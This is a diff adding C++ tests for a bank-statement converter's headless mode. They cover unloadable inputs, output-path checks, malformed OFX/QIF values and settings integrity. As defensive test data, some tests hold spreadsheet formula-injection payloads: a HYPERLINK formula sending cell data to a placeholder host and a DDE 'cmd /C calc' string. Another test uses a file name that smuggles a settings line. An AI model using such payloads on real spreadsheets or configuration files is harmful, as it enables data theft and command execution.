@@ -1,0 +1,212 @@
+// The headless program given bad, broken or hostile input: what it writes, what it refuses,
+// and what it says.
+#include <sys/stat.h>
+
+#include <sstream>
+
+#include "AppFixture.h"
+#include "app/headless_run.h"
+
+namespace apptest {
+namespace {
+
+// An OFX statement with one bank transaction per entry of `transactions` (the texts between
+// <STMTTRN> and </STMTTRN>).
+std::string Ofx(const std::vector<std::string>& transactions) {
+  std::string text = "OFXHEADER:100\nDATA:OFXSGML\n\n<OFX>\n<BANKMSGSRSV1><STMTTRNRS><STMTRS>\n<CURDEF>USD\n"
+                     "<BANKACCTFROM><BANKID>1<ACCTID>42<ACCTTYPE>CHECKING</BANKACCTFROM>\n<BANKTRANLIST>\n";
+  for (const auto& t : transactions) text += "<STMTTRN>\n" + t + "\n</STMTTRN>\n";
+  return text + "</BANKTRANLIST>\n</STMTRS></STMTTRNRS></BANKMSGSRSV1>\n</OFX>\n";
+}
+
+// Lines of a file.
+std::vector<std::string> LinesOf(const std::string& text) {
+  std::vector<std::string> lines;
+  std::istringstream in(text);
+  for (std::string line; std::getline(in, line);) lines.push_back(line);
+  return lines;
+}
+
+class BadInput : public AppTest {
+ protected:
+  int Run(std::vector<std::string> args) {
+    out.str("");
+    err.str("");
+    return app::RunHeadless(args, out, err);
+  }
+  // Converts `files` to `target` into Work("out") and gives the written file's text.
+  std::string Convert(const std::string& target, const std::vector<std::string>& files) {
+    std::vector<std::string> args{"--headless", "--target", target, "--date-format", "YYYY-MM-DD",
+                                  "--output", Work("out.txt")};
+    args.insert(args.end(), files.begin(), files.end());
+    EXPECT_EQ(Run(args), 0) << err.str();
+    return Slurp(Work("out.CSV"));
+  }
+  std::ostringstream out, err;
+};
+
+// Any input that cannot be loaded stops the run before anything is written: an existing
+// output keeps its contents, no file appears beside the input, the settings stay as they were.
+TEST_F(BadInput, AnInputThatCannotBeLoadedWritesNothing) {
+  const std::string good = CopyData("checking.ofx");
+  const std::string fifo = Work("pipe.ofx");
+  ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
+  std::filesystem::create_directories(Work("folder.ofx"));
+  const struct {
+    std::string input, message, reason;
+  } cases[] = {
+      {Work("missing.ofx"), "Please rename the file, so it does not have accented characters.",
+       Work("missing.ofx") + ": No such file or directory"},
+      {Work("folder.ofx"), "Could not load file " + Work("folder.ofx"), "Is a directory"},
+      {"/dev/zero", "Could not load file /dev/zero", "Not a regular file"},
+      {fifo, "Could not load file " + fifo, "Not a regular file"},
+  };
+  for (const auto& c : cases) {
+    Spit(Work("result.CSV"), "keep me");
+    ASSERT_EQ(Run({"--headless", "--target", "POSH", good}), 0);  // remembers the target
+    const std::string settings = Slurp(SettingsFile());
+    EXPECT_EQ(Run({"--headless", "--target", "Regular CSV", "--output", Work("result.CSV"), good, c.input}), 1)
+        << c.input;
+    EXPECT_EQ(err.str(), "brindlemark: " + c.message + "\nbrindlemark: " + c.reason + "\n") << c.input;
+    EXPECT_EQ(Slurp(Work("result.CSV")), "keep me") << c.input;
+    EXPECT_EQ(Slurp(SettingsFile()), settings) << c.input;
+    // Without --output the proposed file beside the input is not created either.
+    EXPECT_EQ(Run({"--headless", c.input}), 1) << c.input;
+    EXPECT_FALSE(std::filesystem::exists(Work("missing.CSV")));
+    EXPECT_FALSE(std::filesystem::exists(Work("folder.CSV")));
+    EXPECT_FALSE(std::filesystem::exists(Work("pipe.CSV")));
+  }
+}
+
+TEST_F(BadInput, OutputIsNeverAnInputOrAFolder) {
+  const std::string input = CopyData("checking.ofx", "stmt.CSV");
+  const std::string original = Slurp(input);
+  std::filesystem::create_directories(Work("sub"));
+  // Another spelling of the same file: compared as files, not as names.
+  EXPECT_EQ(Run({"--headless", "--target", "Regular CSV", "--output", Work("sub/../stmt.CSV"), input}), 2);
+  EXPECT_NE(err.str().find("is the input file"), std::string::npos) << err.str();
+  EXPECT_EQ(Run({"--headless", "--target", "Regular CSV", "--output", Work("stmt.csv"), Work("./stmt.CSV")}), 0)
+      << err.str();  // stmt.csv is another file on Linux
+  EXPECT_EQ(Slurp(input), original);
+  EXPECT_EQ(Slurp(Work("stmt.csv")).substr(0, 6), "Row #,");
+
+  EXPECT_EQ(Run({"--headless", "--target", "Regular CSV", "--output", Work("sub"), CopyData("checking.ofx")}), 2);
+  EXPECT_EQ(err.str(), "brindlemark: --output names a folder: " + Work("sub") + "\n");
+  EXPECT_FALSE(std::filesystem::exists(Work("sub.CSV")));
+}
+
+// The target's extension replaces another one, but a name whose extension differs only in
+// case is kept as given.
+TEST_F(BadInput, OutputExtensionDifferingOnlyInCaseIsKept) {
+  const std::string input = CopyData("checking.ofx");
+  const struct {
+    std::string target, given, written;
+  } cases[] = {{"Regular CSV", "a.csv", "a.csv"}, {"POSH", "b.Csv", "b.Csv"}, {"CSV Xero", "c.txt", "c.CSV"}};
+  for (const auto& c : cases) {
+    EXPECT_EQ(Run({"--headless", "--target", c.target, "--output", Work(c.given), input}), 0) << err.str();
+    EXPECT_TRUE(std::filesystem::exists(Work(c.written))) << c.given;
+  }
+  EXPECT_FALSE(std::filesystem::exists(Work("a.CSV")));
+}
+
+// Text a spreadsheet would evaluate gets a leading apostrophe in the two targets users open
+// in one; numbers keep their sign; the import layouts are written as they were.
+TEST_F(BadInput, FormulaLikeTextIsDefusedInTheSpreadsheetTargetsOnly) {
+  const std::string input = Work("evil.ofx");
+  Spit(input, Ofx({"<TRNTYPE>DEBIT<DTPOSTED>20240301<TRNAMT>-2.00<FITID>=1+1<NAME>=HYPERLINK(\"http://x\"&A1,\"x\")"
+                   "<MEMO>+cmd|' /C calc'!A0",
+                   "<TRNTYPE>@SUM(A1)<DTPOSTED>20240302<TRNAMT>3<FITID>F2<NAME>-2+3<MEMO>plain, text"}));
+  const std::vector<std::string> regular = LinesOf(Convert("Regular CSV", {input}));
+  ASSERT_EQ(regular.size(), 3u);
+  EXPECT_EQ(regular[1],
+            "1,2024-03-01,-2.00,,2.00,\"'=HYPERLINK(\"\"http://x\"\"&A1,\"\"x\"\")\",'+cmd|' /C calc'!A0,,USD,,,,,,"
+            "0.000000,0.000000,0.00,DEBIT,'=1+1,1,42,CHECKING,-3.00,2024-03-01,2024-03-01,2024-03-01");
+  EXPECT_EQ(regular[2],
+            "2,2024-03-02,3.00,3.00,,'-2+3,\"plain, text\",,USD,,,,,,0.000000,0.000000,0.00,'@SUM(A1),F2,1,42,"
+            "CHECKING,0.00,2024-03-02,2024-03-02,2024-03-02");
+
+  ASSERT_EQ(Run({"--headless", "--target", "Clipboard", "--date-format", "YYYY-MM-DD", input}), 0);
+  const std::vector<std::string> clipboard = LinesOf(out.str());
+  ASSERT_EQ(clipboard.size(), 3u);
+  EXPECT_EQ(clipboard[2].substr(0, 36), "2\t2024-03-02\t3.00\t3.00\t\t'-2+3\tplain,");
+
+  EXPECT_EQ(Convert("CSV Xero", {input}),
+            "Date,Amount,Payee,Description,Reference,Check Number\n"
+            "2024-03-01,-2.00,\"=HYPERLINK(\"\"http://x\"\"&A1,\"\"x\"\")\",+cmd|' /C calc'!A0,,\n"
+            "2024-03-02,3.00,-2+3,\"plain, text\",,\n");
+  EXPECT_EQ(Convert("POSH", {input}),
+            "tran_date,tran_amount,description\n"
+            "01/03/2024,-2.00,+cmd|' /C calc'!A0\n"
+            "02/03/2024,3.00,\"plain, text\"\n");
+}
+
+// Statements that real banks and other programs write, which once lost or invented data.
+TEST_F(BadInput, StatementsOfOtherProgramsLoseAndInventNothing) {
+  // A security missing from the security list keeps its identifier.
+  const std::string investment = Work("invest.ofx");
+  Spit(investment, Slurp(std::string(BM_TEST_DATA) + "/ofx/unlisted_security.ofx"));
+  const std::vector<std::string> rows = LinesOf(Convert("Regular CSV", {investment}));
+  ASSERT_EQ(rows.size(), 5u);
+  EXPECT_NE(rows[1].find(",BUYSTOCK,LISTED01,Listed & Co,LST,"), std::string::npos) << rows[1];
+  EXPECT_NE(rows[2].find(",SELLSTOCK,UNLISTED99,,,"), std::string::npos) << rows[2];
+
+  // An unescaped "<" in a value ends the value and adds no transaction.
+  const std::string sgml = Work("shop.ofx");
+  Spit(sgml, Ofx({"<TRNTYPE>DEBIT<DTPOSTED>20240301<TRNAMT>-4.00<FITID>A<NAME>SHOP <ST> CORNER<MEMO>M"}));
+  EXPECT_EQ(Convert("POSH", {sgml}), "tran_date,tran_amount,description\n01/03/2024,-4.00,M\n");
+
+  // A payee list is no transactions section; UTF-16 without a byte-order mark is read as such.
+  const std::string payees = Work("payees.qif");
+  Spit(payees, "!Type:Payee\nPACME\n^\nPOther\n^\n!Type:Bank\nD03/05/2024\nT-1.50\nPShop\n^\n");
+  const std::string qif = "!Type:Bank\nD03/06/2024\nT2.00\nPWide\n^\n";
+  std::string le, be;
+  for (char c : qif) {
+    le += std::string{c, '\0'};
+    be += std::string{'\0', c};
+  }
+  Spit(Work("le.qif"), le);
+  Spit(Work("be.qif"), be);
+  EXPECT_EQ(Convert("CSV Xero", {payees, Work("le.qif"), Work("be.qif")}),
+            "Date,Amount,Payee,Description,Reference,Check Number\n2024-03-05,-1.50,Shop,,,\n"
+            "2024-03-06,2.00,Wide,,,\n2024-03-06,2.00,Wide,,,\n");
+  EXPECT_EQ(err.str(), "");
+}
+
+// Values that cannot be read keep their defaults, and one warning per file says how many
+// there were and where the first stands; a statement cut off inside a transaction says so.
+TEST_F(BadInput, UnreadableValuesAreReportedOncePerFile) {
+  const std::string ofx = Work("bad.ofx");
+  Spit(ofx, Ofx({"<DTPOSTED>20240301<TRNAMT>1e308<NAME>A", "<DTPOSTED>20230229<TRNAMT>-1.00<NAME>B"}));
+  const std::string qif = Work("bad.qif");
+  Spit(qif, "!Type:Bank\nD03/05/2024\nT-1.00\nPOk\n^\nD13/32/2023\nT5\nPLate\n^\nD03/07/2024\nTabc\n");
+  EXPECT_EQ(Convert("CSV Xero", {ofx, qif}),
+            "Date,Amount,Payee,Description,Reference,Check Number\n2024-03-01,0.00,A,,,\n1899-12-30,-1.00,B,,,\n"
+            "2024-03-05,-1.00,Ok,,,\n2025-06-15,5.00,Late,,,\n2024-03-07,0.00,,,,\n");
+  EXPECT_EQ(err.str(),
+            "brindlemark: warning: 2 values in " + ofx + " could not be read; the first is \"1e308\" on line 10, "
+            "read as 0.00.\n"
+            "brindlemark: warning: 2 values in " + qif + " could not be read; the first is \"13/32/2023\" on line "
+            "6, read as today's date. " + qif + " ends inside the transaction that begins on line 10; it was read "
+            "as far as it goes.\n");
+
+  const std::string cut = Work("cut.ofx");
+  std::string text = Ofx({"<DTPOSTED>20240301<TRNAMT>1<NAME>A", "<DTPOSTED>20240302<TRNAMT>2<NAME>B"});
+  Spit(cut, text.substr(0, text.find("<NAME>B")));
+  EXPECT_EQ(Convert("CSV Xero", {cut}), "Date,Amount,Payee,Description,Reference,Check Number\n2024-03-01,1.00,A,,,\n");
+  EXPECT_EQ(err.str(), "brindlemark: warning: " + cut +
+                           " ends inside the transaction that begins on line 12; that transaction was left out.\n");
+}
+
+// A name the settings file cannot hold exactly is not stored, so the next run still works.
+TEST_F(BadInput, ANameWithALineBreakDoesNotBreakTheSettings) {
+  const std::string odd = CopyData("checking.ofx", "a\ncsvtarget=XLS Excel\nz.ofx");
+  ASSERT_EQ(Run({"--headless", "--target", "POSH", odd}), 0) << err.str();
+  const std::string ini = Slurp(SettingsFile());
+  EXPECT_EQ(ini.find("csvtarget=XLS Excel"), std::string::npos) << ini;
+  EXPECT_NE(ini.find("csvtarget=POSH\n"), std::string::npos) << ini;
+  EXPECT_EQ(Run({"--headless", "--output", Work("next"), CopyData("checking.ofx")}), 0) << err.str();
+  EXPECT_TRUE(std::filesystem::exists(Work("next.CSV")));
+}
+
+}  // namespace
+}  // namespace apptest
